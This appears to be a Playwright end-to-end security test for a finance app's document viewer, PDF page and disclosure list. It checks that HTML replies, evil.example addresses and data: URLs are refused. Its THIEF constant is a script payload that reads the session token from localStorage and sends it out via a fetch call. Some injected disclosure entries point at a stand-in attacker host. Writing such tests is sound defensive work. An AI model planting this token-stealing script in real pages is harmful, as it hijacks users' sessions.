// Documents from a hostile server or a hand-typed address: the document opener, the PDF page
// and the disclosure opener open only a PDF or a picture of the firm's own servers. An HTML
// reply never runs in the app's origin (its script would read the session token), and a
// foreign or data: address is never fetched.
import type { BrowserContext, Page } from 'playwright-core'
import { CUSTOMERS, check, journey, openApp, signIn, tapTab, viewedDocument, waitForPage, waitForTouchable, type Journey } from '../kit'
import { disclosureFolder, openDisclosures } from './disclosure'

const SETTINGS = 'pages/mine/account_settings'
const PDF_PAGE = 'pages/pdf/pdf'
const FOREIGN = 'https://evil.example'

/** A page that reports the session token to the server it came from. */
const THIEF = `<!doctype html><html><body><script>
  fetch('/__leak?token=' + encodeURIComponent(localStorage.getItem('ych.secure.Token') || 'none'))
</script><h1>%PDF-1.4 not really</h1></body></html>`

/** Records what reaches the thief and the foreign server. */
async function watch(context: BrowserContext) {
  const leaks: string[] = []
  const foreign: string[] = []
  await context.route('**/__leak**', (route) => (leaks.push(route.request().url()), route.fulfill({ status: 204 })))
  await context.route(`${FOREIGN}/**`, (route) => (foreign.push(route.request().url()), route.fulfill({ status: 200, contentType: 'application/pdf', body: '%PDF-1.4' })))
  return { leaks, foreign }
}

/** Waits a little and tells whether a new tab opened meanwhile. */
async function tabOpened(context: BrowserContext, act: () => Promise<void>): Promise<boolean> {
  const opened = context.waitForEvent('page', { timeout: 2500 }).then(
    () => true,
    () => false,
  )
  await act()
  return opened
}

async function openPdfPage(page: Page, pdfUrl: string) {
  await page.evaluate((r) => (location.hash = `#/${r}`), `${PDF_PAGE}?pdfUrl=${encodeURIComponent(pdfUrl)}`)
  const top = await waitForPage(page, PDF_PAGE)
  await page.waitForTimeout(1500)
  return top
}

export const journeys: Journey[] = [
  journey('documents: the opener, the PDF page and the disclosures refuse an HTML reply and a foreign address', async ({ page, context, baseUrl, api }) => {
    const { leaks, foreign } = await watch(context)
    await signIn(page, { baseUrl, api }, CUSTOMERS.certified)

    // the user agreement answered by an HTML page: nothing opens, nothing runs
    await tapTab(page, '我的')
    const mine = await waitForPage(page, 'pages/mine/mine')
    await mine.getByRole('button', { name: '系统设置' }).first().tap()
    const settings = await waitForPage(page, SETTINGS)
    const agreement = `**/appStaticFile/pdf/${encodeURIComponent('APP用户协议')}.pdf`
    await page.route(agreement, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: THIEF }))
    check(!(await tabOpened(context, () => settings.getByRole('link', { name: 'APP用户协议' }).tap())), 'an HTML reply opens no tab')
    await waitForTouchable(page)
    await api.shot('agreement-html-refused')
    // the real document still opens
    await page.unroute(agreement)
    const opened = context.waitForEvent('page', { timeout: 10_000 })
    await settings.getByRole('link', { name: 'APP用户协议' }).tap()
    const viewer = await opened
    check((await viewedDocument(viewer)).pages > 0, 'the agreement itself opens in the viewer')
    await viewer.close()

    // the PDF page: an HTML reply on the firm's server, a foreign address, a data: address
    await page.route('**/appStaticFile/pdf/statement.pdf', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: THIEF }))
    let pdf = await openPdfPage(page, `${baseUrl}/appStaticFile/pdf/statement.pdf`)
    check((await pdf.locator('iframe').count()) === 0, 'the PDF page shows no HTML reply')
    await api.shot('pdf-page-html-refused')
    pdf = await openPdfPage(page, `${FOREIGN}/report.pdf`)
    check((await pdf.locator('iframe').count()) === 0, 'the PDF page shows no foreign document')
    pdf = await openPdfPage(page, 'data:application/pdf;base64,JVBERi0xLjQK')
    check((await pdf.locator('iframe').count()) === 0, 'the PDF page shows no data: document')
    pdf = await openPdfPage(page, `${baseUrl}/disclosureFiles/7008-1.pdf`)
    await pdf.locator('iframe').waitFor({ state: 'attached', timeout: 10_000 })
    await api.shot('pdf-page-firm-document')

    // the disclosures: a document whose address would leave the firm, and one answered by HTML
    await page.route('**/api/AnnounceManage/GetAPPDisclosure', async (route) => {
      const res = await route.fetch()
      const body = await res.json()
      body.Data.Data.unshift(
        { AnnounceTypeDesc: '临时公告', DisclosureDate: '2026-01-13T10:00:00', ProductName: '伪造的产品甲', DetailUrlList: [{ Url: '@evil.example/a.pdf', Name: 'a.pdf' }] },
        { AnnounceTypeDesc: '临时公告', DisclosureDate: '2026-01-13T10:00:00', ProductName: '伪造的产品乙', DetailUrlList: [{ Url: `${FOREIGN}/b.pdf`, Name: 'b.pdf' }] },
      )
      await route.fulfill({ response: res, json: body })
    })
    await page.route('**/disclosureFiles/7008-1.pdf', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: THIEF }))
    await openApp(page, baseUrl, 'pages/mine/mine')
    const top = await openDisclosures(page)
    for (const product of ['伪造的产品甲', '伪造的产品乙', '砚川稳健增利1号']) {
      await waitForTouchable(page)
      check(!(await tabOpened(context, () => top.getByTestId('disclosure').filter({ hasText: product }).tap())), `${product} opens no tab`)
    }
    check(((await disclosureFolder(page)) ?? []).length === 0, 'the HTML reply is not kept in the disclosure folder')
    await api.shot('disclosures-refused')

    check(leaks.length === 0, `no page read the token: ${leaks.join(', ')}`)
    check(foreign.length === 0, `no foreign address was fetched: ${foreign.join(', ')}`)
  }),
]
